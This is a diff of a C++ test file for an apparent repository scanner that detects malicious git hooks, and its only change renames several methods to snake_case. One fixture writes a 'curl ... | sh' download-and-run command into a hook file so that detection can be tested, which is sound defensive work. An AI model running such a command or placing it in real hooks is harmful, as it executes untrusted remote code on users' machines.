@@ -76,7 +76,7 @@ TEST_F(RulesHooksTest, HookFinding) {
     SCOPED_TRACE(c.name);
     const std::string path = Write("r/.husky/pre-commit", c.text);
     Repo r = Make();
-    const findings::FindingPtr f = r.hookFinding(path, ".husky/pre-commit");
+    const findings::FindingPtr f = r.hook_finding(path, ".husky/pre-commit");
     if (c.category.empty()) {
       EXPECT_EQ(f, nullptr);
       continue;
@@ -92,7 +92,7 @@ TEST_F(RulesHooksTest, HookFinding) {
   }
 
   Repo r = Make();
-  const auto campaign = r.hookFinding(Write("h/pre-push", long_loader), "core.hooksPath pre-push");
+  const auto campaign = r.hook_finding(Write("h/pre-push", long_loader), "core.hooksPath pre-push");
   ASSERT_NE(campaign, nullptr);
   EXPECT_EQ(campaign->Title, "Malicious git hook: core.hooksPath pre-push");
   EXPECT_EQ(campaign->Details, long_loader.substr(0, 200));
@@ -100,7 +100,7 @@ TEST_F(RulesHooksTest, HookFinding) {
   EXPECT_EQ(campaign->Meta.Matched, "");
 
   const std::string long_curl = "curl https://get.example.test/" + std::string(100, 'a') + " | sh";
-  const auto download = r.hookFinding(Write("h/post-checkout", long_curl), "post-checkout");
+  const auto download = r.hook_finding(Write("h/post-checkout", long_curl), "post-checkout");
   ASSERT_NE(download, nullptr);
   EXPECT_EQ(download->Title, "Git hook downloads and runs code: post-checkout");
   EXPECT_EQ(download->Details,
@@ -112,11 +112,11 @@ TEST_F(RulesHooksTest, HookFinding) {
 
   // Read whole up to 1 MiB.
   const std::string big = std::string(kCurlSh) + "\n";
-  EXPECT_NE(r.hookFinding(Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
+  EXPECT_NE(r.hook_finding(Write("h/at", big + std::string((1u << 20) - big.size(), '#')), "at"),
             nullptr);
   // Over it: not read, and said.
   const auto over =
-      r.hookFinding(Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
+      r.hook_finding(Write("h/over", big + std::string((1u << 20) + 1 - big.size(), '#')), "over");
   ASSERT_NE(over, nullptr);
   EXPECT_EQ(over->Title, "File not scanned (over 1 MiB): over");
   EXPECT_TRUE(NotRead(*over));
@@ -129,10 +129,10 @@ TEST_F(RulesHooksTest, HookDir) {
   Write("r/.husky/_/husky.sh", std::string(kCurlSh));       // sub-folders are not entered
   Write("r/.husky/post-merge", "npm install\n");
   Repo r = Make();
-  EXPECT_THAT(Titles(r.hookDir(P("r/.husky"), "x/")),
+  EXPECT_THAT(Titles(r.hook_dir(P("r/.husky"), "x/")),
               ElementsAre("Malicious git hook: x/commit-msg [Q]",
                           "Git hook downloads and runs code: x/pre-commit [Q]"));
-  EXPECT_THAT(r.hookDir(P("r/missing"), "x/"), IsEmpty());
+  EXPECT_THAT(r.hook_dir(P("r/missing"), "x/"), IsEmpty());
 }
 
 TEST_F(RulesHooksTest, Husky) {
@@ -227,9 +227,9 @@ TEST_F(RulesHooksTest, HooksOutsideTheRootAreNeverRead) {
   EXPECT_EQ(hooks_path->Remediation, "Scan the folder it leads to as well: rookhollow scan " + etc);
 
   // The single-file path fences with the Repo's root.
-  EXPECT_EQ(r.hookFinding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
+  EXPECT_EQ(r.hook_finding(P("scan/b/.husky/pre-commit"), ".husky/pre-commit")->Category,
             "outside_link");
-  EXPECT_TRUE(r.hookFinding(P("scan/b/.husky/commit-msg"), ".husky/commit-msg")->Meta.Quarantine);
+  EXPECT_TRUE(r.hook_finding(P("scan/b/.husky/commit-msg"), ".husky/commit-msg")->Meta.Quarantine);
   EXPECT_THAT(r.ScanFile(P("scan/b/.husky/post-merge")), IsEmpty());
 }
 
@@ -458,9 +458,9 @@ TEST_F(RulesHooksTest, LifecycleFile) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.script);
-    EXPECT_EQ(Repo::lifecycleFile(pkg, c.script), c.file);
+    EXPECT_EQ(Repo::lifecycle_file(pkg, c.script), c.file);
   }
-  EXPECT_EQ(Repo::lifecycleFile("/work/pkg/", "node x.js"), "/work/pkg/x.js");
+  EXPECT_EQ(Repo::lifecycle_file("/work/pkg/", "node x.js"), "/work/pkg/x.js");
 }
 
 TEST_F(RulesHooksTest, ScanFileRowsAndScanRepo) {
